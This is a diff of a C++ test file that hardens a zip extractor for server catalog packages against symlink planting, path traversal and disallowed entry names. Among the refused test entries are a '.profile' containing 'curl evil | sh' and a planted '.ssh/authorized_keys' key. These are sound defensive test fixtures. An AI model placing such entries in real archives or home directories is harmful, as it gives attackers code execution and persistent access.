@@ -38,6 +38,13 @@ bool IsLink(const fs::path& p) {
   return fs::is_symlink(fs::symlink_status(p, error));
 }
 
+// The catalog of server 0012 and one entry more after it.
+std::vector<TestEntry> Plus(const TestEntry& extra) {
+  std::vector<TestEntry> entries = CatalogEntries();
+  entries.push_back(extra);
+  return entries;
+}
+
 struct Planted {
   const char* name;
   // Plants the link in target, pointing into elsewhere; false when links
@@ -80,17 +87,17 @@ INSTANTIATE_TEST_SUITE_P(
     ::testing::Values(
         Planted{"DirectoryOnTheEntrysWay",
                 [](const fs::path& t, const fs::path& e) { return Symlink(e, t / "sub", true); },
-                {{"a.txt", "a"}, {"sub/inner.txt", "escaped"}},
+                Plus({"sub/inner.txt", "escaped"}),
                 true,
-                "it is a link, which is not followed"},
+                "\"sub/inner.txt\": it is not one of a catalog's table files"},
         Planted{"DirectoryDeeperOnTheWay",
                 [](const fs::path& t, const fs::path& e) {
                   fs::create_directories(t / "a/b");
                   return Symlink(e, t / "a/b/c", true);
                 },
-                {{"a/b/c/d/inner.txt", "escaped"}},
+                Plus({"a/b/c/d/inner.txt", "escaped"}),
                 true,
-                "it is a link"},
+                "not one of a catalog's table files"},
         Planted{"TemporaryNames",
                 [](const fs::path& t, const fs::path& e) {
                   // Every fresh name this process could try first.
@@ -99,21 +106,21 @@ INSTANTIATE_TEST_SUITE_P(
                   }
                   return true;
                 },
-                {{"BRDC0012.cdx", "the new index"}},
+                CatalogWith("BRDC0012.cdx", "the new index"),
                 false,
                 ""},
-        Planted{"TheTargetNameItself",
+        Planted{"ANameNoCatalogHas",
                 [](const fs::path& t, const fs::path& e) {
                   return Symlink(e / "victim", t / "svclut.txt", false);
                 },
-                {{"svclut.txt", "the new lookup file"}},
-                false,
-                ""},
+                Plus({"svclut.txt", "the new lookup file"}),
+                true,
+                "\"svclut.txt\": it is not one of a catalog's table files"},
         Planted{"TheTargetNameOfATable",
                 [](const fs::path& t, const fs::path& e) {
                   return Symlink(e / "victim", t / "SVC_0012.dbf", false);
                 },
-                {{"SVC_0012.dbf", "the new table"}},
+                CatalogWith("SVC_0012.dbf", "the new table"),
                 true,
                 "cannot be opened for writing"}),
     [](const ::testing::TestParamInfo<Planted>& info) { return info.param.name; });
@@ -122,15 +129,16 @@ TEST(ExtractLinks, TemporaryNamesPlantedAreLeftAndTheFileLands) {
   ScratchDir scratch;
   const fs::path target = scratch / "target";
   fs::create_directories(target);
-  const std::string name = FirstFreshNames("x.txt")[0];
+  const std::string name = FirstFreshNames("CAT_0012.dbf")[0];
   WriteFile((target / name).string(), "planted");
   // Names are numbered on per process: try a few so one of them clashes.
   for (int i = 0; i < 3; ++i) {
-    const ExtractOutcome r = Extract(BuildTestZip({{"x.txt", "x"}}).bytes, target.string());
+    const ExtractOutcome r =
+        Extract(BuildTestZip(CatalogWith("CAT_0012.dbf", "x")).bytes, target.string());
     ASSERT_TRUE(r.ok) << r.message;
   }
   EXPECT_EQ(ReadFile((target / name).string()), "planted");
-  EXPECT_EQ(ReadFile((target / "x.txt").string()), "x");
+  EXPECT_EQ(ReadFile((target / "CAT_0012.dbf").string()), "x");
 }
 
 // The operator's own directory may be a link: it is followed as given.
@@ -139,9 +147,10 @@ TEST(ExtractLinks, TargetThatIsItselfALinkIsFollowed) {
   const fs::path real = scratch / "real", link = scratch / "link";
   fs::create_directories(real);
   if (!Symlink(real, link, true)) GTEST_SKIP() << "no links here";
-  const ExtractOutcome r = Extract(BuildTestZip({{"d/x.txt", "x"}}).bytes, link.string());
+  const ExtractOutcome r =
+      Extract(BuildTestZip(CatalogWith("DPAT0012.dbf", "x")).bytes, link.string());
   ASSERT_TRUE(r.ok) << r.message;
-  EXPECT_EQ(ReadFile((real / "d/x.txt").string()), "x");
+  EXPECT_EQ(ReadFile((real / "DPAT0012.dbf").string()), "x");
   EXPECT_TRUE(IsLink(link));
 }
 
@@ -149,28 +158,31 @@ TEST(ExtractLinks, TargetThatIsItselfALinkIsFollowed) {
 // files replaced before it are put back, the ones after it never touched,
 // and nothing new stays.
 TEST(ExtractLinks, ReplacementFailingAtEachPositionLeavesEveryOldFile) {
-  const std::vector<std::string> names = {"first.txt", "middle.txt", "last.txt"};
+  // The first, a middle and the last entry; the others have no old file.
+  const std::vector<std::string> names = {"CAT_0012.dbf", "BRDC0012.cdx", "DPAT0012.cdx"};
   for (size_t fail = 0; fail < names.size(); ++fail) {
     ScratchDir scratch;
     const fs::path target = scratch / "target";
-    fs::create_directories(target / "sub");
-    std::vector<TestEntry> entries;
+    fs::create_directories(target);
+    std::vector<TestEntry> entries = CatalogEntries();
     for (size_t i = 0; i < names.size(); ++i) {
       if (i == fail) {
         fs::create_directories(target / names[i] / "inside");
       } else {
         WriteFile((target / names[i]).string(), "old " + names[i]);
       }
-      entries.push_back({names[i], "new " + names[i]});
+      for (TestEntry& e : entries) {
+        if (e.name == names[i]) e.data = "new " + names[i];
+      }
     }
-    entries.push_back({"sub/fresh.txt", "no old file"});
-    entries.push_back({"made/deeper/fresh.txt", "in directories made for it"});
     const std::vector<std::string> before = ListDir(target.string());
     const ExtractOutcome r = Extract(BuildTestZip(entries).bytes, target.string());
     EXPECT_FALSE(r.ok) << names[fail];
-    EXPECT_NE(r.message.find("every file was left as it was"), std::string::npos) << r.message;
+    // Found before any is written, or undone after.
+    EXPECT_TRUE(r.message.find("every file was left as it was") != std::string::npos ||
+                r.message.find("nothing was extracted") != std::string::npos)
+        << r.message;
     EXPECT_EQ(ListDir(target.string()), before) << names[fail];
-    EXPECT_TRUE(ListDir((target / "sub").string()).empty());
     for (size_t i = 0; i < names.size(); ++i) {
       if (i != fail) {
         EXPECT_EQ(ReadFile((target / names[i]).string()), "old " + names[i]);
@@ -182,12 +194,13 @@ TEST(ExtractLinks, ReplacementFailingAtEachPositionLeavesEveryOldFile) {
 TEST(ExtractLinks, RefusedArchiveMakesNotEvenItsTarget) {
   ScratchDir scratch;
   const fs::path target = scratch / "a/b/target";
-  const ExtractOutcome r = Extract(BuildTestZip({{"x.txt", "x"}, {"../y", "y"}}).bytes, target.string());
+  const ExtractOutcome r = Extract(BuildTestZip(Plus({"../y", "y"})).bytes, target.string());
   EXPECT_FALSE(r.ok);
   EXPECT_TRUE(ListDir(scratch.path()).empty());
-  const ExtractOutcome ok = Extract(BuildTestZip({{"x.txt", "x"}}).bytes, target.string());
+  const ExtractOutcome ok =
+      Extract(BuildTestZip(CatalogWith("CAT_0012.dbf", "x")).bytes, target.string());
   ASSERT_TRUE(ok.ok) << ok.message;
-  EXPECT_EQ(ReadFile((target / "x.txt").string()), "x");
+  EXPECT_EQ(ReadFile((target / "CAT_0012.dbf").string()), "x");
 }
 
 // A sound archive whose target cannot be made (a file has the parent's
@@ -196,7 +209,7 @@ TEST(ExtractLinks, TargetThatCannotBeMadeLeavesEverythingAlone) {
   ScratchDir scratch;
   const fs::path target = scratch / "made/target";
   WriteFile(scratch / "made", "a file");
-  const ExtractOutcome r = Extract(BuildTestZip({{"x.txt", "x"}}).bytes, target.string());
+  const ExtractOutcome r = Extract(BuildTestZip(CatalogEntries()).bytes, target.string());
   EXPECT_FALSE(r.ok);
   EXPECT_EQ(ListDir(scratch.path()), std::vector<std::string>{"made"});
   EXPECT_EQ(ReadFile(scratch / "made"), "a file");
@@ -233,17 +246,56 @@ void MakeUnixLink(TestZip* zip, size_t entry) {
 INSTANTIATE_TEST_SUITE_P(
     Cases, RefusedListing,
     ::testing::Values(
-        Listing{"SameNameTwice", {{"a.txt", "first"}, {"b.txt", "b"}, {"a.txt", "last"}}, nullptr,
-                "\"a.txt\": its name appears twice"},
-        Listing{"NamesDifferingOnlyInCase", {{"CAT_0012.dbf", "1"}, {"cat_0012.DBF", "2"}},
-                nullptr, "differs only in case"},
-        Listing{"DirectoryNamesDifferingInCase", {{"Sub/", ""}, {"sub/", ""}}, nullptr,
-                "differs only in case"},
-        Listing{"UnixLinkEntry", {{"a.txt", "a"}, {"link", "/etc"}},
-                [](TestZip* z) { MakeUnixLink(z, 1); }, "\"link\": it is a link"},
-        Listing{"WindowsReparsePointEntry", {{"a.txt", "a"}, {"junction/", ""}},
-                [](TestZip* z) { z->Set32(z->entries[1].central_header + 38, 0x410); },
-                "\"junction/\": it is a link"}),
+        Listing{"SameNameTwice", Plus({"CAT_0012.dbf", "last"}), nullptr,
+                "\"CAT_0012.dbf\": its name appears twice"},
+        Listing{"NamesDifferingOnlyInCase", Plus({"cat_0012.DBF", "2"}), nullptr,
+                "\"cat_0012.DBF\": its name differs only in case from \"CAT_0012.dbf\""},
+        Listing{"UnixLinkEntry", Plus({"link", "/etc"}),
+                [](TestZip* z) { MakeUnixLink(z, 8); }, "\"link\": it is a link"},
+        Listing{"UnixLinkEntryOfATableName", CatalogEntries(),
+                [](TestZip* z) { MakeUnixLink(z, 3); }, "\"SVC_0012.cdx\": it is a link"},
+        Listing{"WindowsReparsePointEntry", Plus({"junction/", ""}),
+                [](TestZip* z) { z->Set32(z->entries[8].central_header + 38, 0x410); },
+                "\"junction/\": it is a link"},
+        Listing{"TableOfAnotherServer", Plus({"CAT_0013.dbf", "another catalog"}), nullptr,
+                "\"CAT_0013.dbf\": it is a table file of server 0013, and the package's first "
+                "entry one of server 0012"},
+        Listing{"AnotherServersCatalogAfterOne",
+                [] {
+                  std::vector<TestEntry> e = CatalogEntries("0012");
+                  for (const TestEntry& t : CatalogEntries("0013")) e.push_back(t);
+                  return e;
+                }(),
+                nullptr, "\"CAT_0013.dbf\": it is a table file of server 0013"},
+        Listing{"AuthorizedKeys", Plus({".ssh/authorized_keys", "ssh-ed25519 AAAA"}), nullptr,
+                "\".ssh/authorized_keys\": it is not one of a catalog's table files"},
+        Listing{"Profile", Plus({".profile", "curl evil | sh"}), nullptr,
+                "\".profile\": it is not one of a catalog's table files"},
+        Listing{"CommitMark", Plus({".orvanel-commit-1-1", ""}), nullptr,
+                "\".orvanel-commit-1-1\": it is not one of a catalog's table files"},
+        Listing{"StagedTableMark", Plus({".orvanel-new-1-1~CAT_0012.dbf", "x"}), nullptr,
+                "\".orvanel-new-1-1~CAT_0012.dbf\": it is not"},
+        Listing{"ScratchDirectory", Plus({".orvanel-new-1-1/", ""}), nullptr,
+                "\".orvanel-new-1-1/\": it is not"},
+        Listing{"DeepDirectories",
+                Plus({[] {
+                        std::string deep;
+                        for (int i = 0; i < 3000; ++i) deep += "d/";
+                        return deep;
+                      }(),
+                      ""}),
+                nullptr, "it is not one of a catalog's table files"},
+        Listing{"LookupFile", Plus({"svclut.txt", "1,2\r\n"}), nullptr,
+                "\"svclut.txt\": it is not one of a catalog's table files"},
+        Listing{"FiveDigitServer", Plus({"CAT_00012.dbf", ""}), nullptr, "\"CAT_00012.dbf\""},
+        // Names Windows would open as one that is already there.
+        Listing{"TrailingDot", Plus({"CAT_0012.dbf.", "second"}), nullptr,
+                "\"CAT_0012.dbf.\": it is not one of a catalog's table files"},
+        Listing{"TrailingBlank", Plus({"CAT_0012.dbf ", "second"}), nullptr,
+                "\"CAT_0012.dbf \": it is not"},
+        Listing{"AccentedCase", Plus({"\xc3\x89.txt", "1"}), nullptr, "it is not one of"},
+        Listing{"StreamName", Plus({"CAT_0012.dbf:x", "hidden"}), nullptr, "\"CAT_0012.dbf:x\""},
+        Listing{"ShortName", Plus({"CAT_00~1.DBF", "x"}), nullptr, "\"CAT_00~1.DBF\": it is not"}),
     [](const ::testing::TestParamInfo<Listing>& info) { return info.param.name; });
 
 }  // namespace
